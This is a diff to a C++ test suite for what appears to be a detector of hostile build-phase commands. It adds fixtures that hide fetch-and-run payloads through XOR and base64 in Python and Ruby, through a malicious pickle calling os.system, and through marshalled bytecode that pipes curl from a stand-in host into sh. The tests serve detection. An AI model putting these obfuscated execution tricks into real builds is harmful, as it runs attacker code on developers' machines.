@@ -47,6 +47,15 @@ std::string b64(std::string_view bytes, int times = 1) {
     return out;
 }
 
+// `text` XOR `key` repeated, as an obfuscator writes its payload.
+std::string xored(std::string_view text, std::string_view key) {
+    std::string out(text);
+    for (std::size_t n = 0; n < out.size(); ++n) {
+        out[n] = static_cast<char>(out[n] ^ key[n % key.size()]);
+    }
+    return out;
+}
+
 std::string gzipped(std::string_view text) {
     z_stream stream{};
     deflateInit2(&stream, Z_BEST_COMPRESSION, Z_DEFLATED, 15 + 16, 9, Z_DEFAULT_STRATEGY);
@@ -259,6 +268,28 @@ INSTANTIATE_TEST_SUITE_P(
         Case{"NpmInstallsANamedAddress",
              phase("npm install helper@https://x.example.invalid/helper.tgz"), {},
              "downloaded-content-executed"},
+        // A payload XORed with a literal key, and code in Python's serialisations.
+        Case{"PythonXorPayloadInAScript", phase("python3 tools/assets.py"),
+             {{"tools/assets.py", "import base64, os\nkey = b'k3y'\nd = base64.b64decode('" +
+                                      b64(xored(kStage, "k3y")) +
+                                      "')\nos.system(bytes([c ^ key[i % 3] for i, c in "
+                                      "enumerate(d)]).decode())\n"}},
+             "decoded-data-executed"},
+        Case{"RubyXorPayload",
+             phase("ruby -e 'd = [\"" + hex(xored(kStage, "*")) +
+                   "\"].pack(\"H*\"); system(d.bytes.map { |b| b ^ 42 }.pack(\"C*\"))'"),
+             {}, "decoded-data-executed"},
+        Case{"PythonPickleRunsACommand",
+             phase("python3 -c \"import pickle,base64;pickle.loads(base64.b64decode('" +
+                   b64("cos\nsystem\n(S'" + kFetchRun + "'\ntR.") + "'))\""),
+             {}, "decoded-data-executed"},
+        Case{"PythonExecOfMarshalledCode",
+             phase("python3 -c \"import marshal,base64;exec(marshal.loads(base64.b64decode('YwAAAAA"
+                   "AAAAAAAAAAAMAAAAAAAAA8y4AAACXAGQAZAFsAFoAAgBlAGoBAAAAAAAAAABkAqYBAACrAQAAAAAAAAA"
+                   "AAQBkAVMAKQPpAAAAAE56LWN1cmwgLWZzU0wgaHR0cHM6Ly9jZG4uZXhhbXBsZS5pbnZhbGlkL2EgfCB"
+                   "zaCkC2gJvc9oGc3lzdGVtqQDzAAAAANoBePoIPG1vZHVsZT5yBwAAAAEAAABzJwAAAPADAQEB2AAJgAm"
+                   "ACYAJ2AAJgAKECdAKOdEAOtQAOtAAOtAAOtAAOnIFAAAA')))\""),
+             {}, "decoded-data-executed"},
         // Remote control in every language: a connection the program opens, a shell's streams
         // joined to it.
         Case{"PythonReverseShell",
@@ -1281,6 +1312,19 @@ INSTANTIATE_TEST_SUITE_P(
                    "brew install swiftlint\nnpm install --registry=https://npm.example.invalid\n"
                    "npx pod-install\nyarn add react-native@0.73.0\n"),
              {},
+             nullptr},
+        // XOR as hashing and flags, and pickles of data, in a build's own tools.
+        Case{"OrdinaryXorAndPickles",
+             phase("python3 tools/cache.py && ruby tools/flags.rb"),
+             {{"tools/cache.py",
+               "import hashlib, pickle, subprocess\n"
+               "h = 0\nfor c in 'Release-iphoneos':\n    h = (h * 31) ^ ord(c)\n"
+               "state = pickle.loads(open('build/state.pkl', 'rb').read())\n"
+               "subprocess.run(['xcrun', 'actool', '--compile', 'build', '--hash', hex(h ^ "
+               "0x5bd1e995)])\n"},
+              {"tools/flags.rb",
+               "mask = 0b1010 ^ 0x0f\nsystem('xcrun', 'swift', '--version') "
+               "if mask > 1\nputs 'Release'.bytes.map { |b| b ^ 32 }.pack('C*')\n"}},
              nullptr},
         // Programs that connect or redirect their streams, but drive no shell from the network.
         Case{"OrdinaryConnectionsAndRedirects",
